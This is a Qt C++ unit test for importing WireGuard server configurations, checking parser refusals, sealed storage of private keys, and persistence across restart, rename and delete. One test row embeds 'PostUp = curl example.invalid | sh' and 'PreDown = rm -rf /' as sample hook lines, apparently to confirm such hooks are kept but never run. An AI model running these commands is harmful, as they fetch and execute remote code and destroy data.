// A user's own WireGuard servers: configuration files checked with the tunnel service's
// parser on import, kept sealed (the private key never reaches the disk in the clear), and
// kept through a restart, a rename and a delete. Real preference store, real Secret Service.
#include <QFile>
#include <QTemporaryDir>
#include <QtTest>

#include "own_servers.h"
#include "server_entries.h"
#include "storage/preference_keys.h"
#include "storage/preference_store.h"
#include "store_test_support.h"

namespace {
// Imports WireGuard configurations into OwnServers and checks what is kept, what is refused and
// what reaches the disk. The tests share one PreferenceStore on a file in a temporary folder, and
// servers imported by one test stay for the next, so counts are compared with a size taken
// beforehand. A restart is played by opening further stores on the same file, after
// waitForWrites() has let the first one finish writing. The keys are fixed filler bytes, which
// makes them easy to search for in error texts and in the stored files.
const QByteArray privateKey = QByteArray(32, '\x11').toBase64();
const QByteArray publicKey = QByteArray(32, '\x22').toBase64();

QByteArray configuration(const QByteArray &interfaceExtra = {}, const QByteArray &peerExtra = {})
{
    return "[Interface]\nPrivateKey = " + privateKey + "\nAddress = 10.77.200.2/32\n" + interfaceExtra
        + "\n[Peer]\nPublicKey = " + publicKey + "\nAllowedIPs = 0.0.0.0/0\nEndpoint = 192.0.2.7:51820\n" + peerExtra;
}
}  // namespace

class TestOwnServers : public QObject
{
    Q_OBJECT

    QTemporaryDir m_folder;
    // Declared after the folder, so it is destroyed first, while its file's directory still
    // exists.
    std::unique_ptr<PreferenceStore> m_store;

private slots:
    void initTestCase()
    {
        m_store = std::make_unique<PreferenceStore>(m_folder.filePath(QStringLiteral("preferences.json")));
        openAndWait(*m_store);
        // The restart test reads sealed configurations through a second store, so this is settled
        // before any test runs.
        QVERIFY(m_store->credentialsPersist());
    }

    void aFileIsKeptOrRefusedWithItsReason_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("errorKey");
        QTest::addColumn<QString>("detail");  // a part of the parser's words
        QTest::newRow("plain") << configuration() << QString() << QString();
        QTest::newRow("with DNS") << configuration("DNS = 10.77.200.1, corp.example\n") << QString() << QString();
        QTest::newRow("IPv6") << "[Interface]\nPrivateKey = " + privateKey
                + "\nAddress = fd00::2/128\n[Peer]\nPublicKey = " + publicKey
                + "\nAllowedIPs = ::/0\nEndpoint = [2001:db8::7]:51820\n"
                              << QString() << QString();
        QTest::newRow("comments and blank lines")
            << "# home server\n\n" + configuration("   # a note\n", "PersistentKeepalive = 25 # NAT\n") << QString()
            << QString();
        // Kept: the service never runs them, as for any configuration.
        QTest::newRow("hooks") << configuration("PostUp = curl example.invalid | sh\nPreDown = rm -rf /\n") << QString()
                               << QString();
        QTest::newRow("a private key of 31 bytes")
            << configuration().replace(privateKey, QByteArray(31, '\x11').toBase64())
            << QStringLiteral("own_server_invalid")
            << QStringLiteral("line 2: PrivateKey is not a base64-encoded 32-byte key");
        QTest::newRow("5 MiB of junk") << QByteArray(5 << 20, 'x') << QStringLiteral("own_server_too_large")
                                       << QString();
        QTest::newRow("not UTF-8") << configuration("# caf\xe9\n") << QStringLiteral("own_server_not_text")
                                   << QString();
        QTest::newRow("empty") << QByteArray() << QStringLiteral("own_server_invalid")
                               << QStringLiteral("no [Interface] section");
    }
    void aFileIsKeptOrRefusedWithItsReason()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, errorKey);
        QFETCH(QString, detail);
        OwnServers servers(m_store.get());
        const qsizetype before = servers.servers().size();
        const auto imported = servers.importConfiguration(bytes, QStringLiteral("home.conf"));
        QCOMPARE(imported.errorKey, errorKey);
        QVERIFY2(imported.errorDetail.contains(detail), qPrintable(imported.errorDetail));
        QVERIFY(!imported.errorDetail.contains(QString::fromLatin1(privateKey.left(20))));
        QCOMPARE(imported.server.has_value(), errorKey.isEmpty());
        QCOMPARE(servers.servers().size(), before + (errorKey.isEmpty() ? 1 : 0));
        if (imported.server) {
            QCOMPARE(imported.server->name, QStringLiteral("home"));
            QCOMPARE(imported.server->config.toUtf8(), bytes);
            QVERIFY(servers.forEntry(ServerEntry::own(imported.server->id).text()));
        }
    }

    void aFileIsReadWithItsNameAsTheFirstName()
    {
        QTemporaryDir folder;
        // The tab in the file name must come out as a plain space in the server's name.
        const QString path = folder.filePath(QStringLiteral("Office\tVPN.conf"));
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write(configuration());
        file.close();
        OwnServers servers(m_store.get());
        const auto imported = servers.importFile(path);
        QVERIFY(imported.server);
        QCOMPARE(imported.server->name, QStringLiteral("Office VPN"));
        QCOMPARE(servers.importFile(folder.filePath(QStringLiteral("missing.conf"))).errorKey,
                 QStringLiteral("own_server_unreadable"));
    }

    void theServersOutliveARestartARenameAndADeleteAndAreNeverInTheClear()
    {
        OwnServers servers(m_store.get());
        QSignalSpy changed(&servers, &OwnServers::changed);
        const auto imported = servers.importConfiguration(configuration(), QStringLiteral("travel.conf"));
        QVERIFY(imported.server);
        const QString id = imported.server->id;
        // The outer spaces go and the inner line break becomes one space.
        QVERIFY(servers.rename(id, QStringLiteral("  Travel\nrouter  ")));
        QCOMPARE(servers.find(id)->name, QStringLiteral("Travel router"));
        QVERIFY(!servers.rename(id, QStringLiteral(" \t ")));  // a name stays a name
        QVERIFY(!servers.rename(QStringLiteral("no-such-id"), QStringLiteral("x")));
        // The import and the first rename each signal once; the two refused renames must signal
        // nothing.
        QCOMPARE(changed.size(), 2);

        // Writes finish later than the calls that cause them; looking at the disk earlier could
        // miss the very bytes the next checks search for.
        m_store->waitForWrites();
        const QByteArray onDisk = allBytesUnder(m_folder.path());
        QVERIFY(!onDisk.isEmpty());
        QVERIFY(!onDisk.contains(privateKey));
        QVERIFY(!onDisk.contains("Travel router"));

        // Opened while m_store is still alive, so whatever it finds came from the disk and not
        // from the first store's memory.
        PreferenceStore restarted(m_folder.filePath(QStringLiteral("preferences.json")));
        openAndWait(restarted);
        OwnServers afterRestart(&restarted);
        QCOMPARE(afterRestart.find(id)->name, QStringLiteral("Travel router"));
        QCOMPARE(afterRestart.find(id)->config.toUtf8(), configuration());

        const qsizetype before = servers.servers().size();
        QVERIFY(servers.remove(id));
        // Removing the same id twice is reported as a failure and, as the next count shows, takes
        // no other server with it.
        QVERIFY(!servers.remove(id));
        QCOMPARE(servers.servers().size(), before - 1);
        QVERIFY(!servers.find(id));
        m_store->waitForWrites();
        // A third store shows that the delete itself was written, not just applied in memory.
        PreferenceStore again(m_folder.filePath(QStringLiteral("preferences.json")));
        openAndWait(again);
        QVERIFY(!OwnServers(&again).find(id));
    }
};

QTEST_MAIN(TestOwnServers)
#include "tst_own_servers.moc"
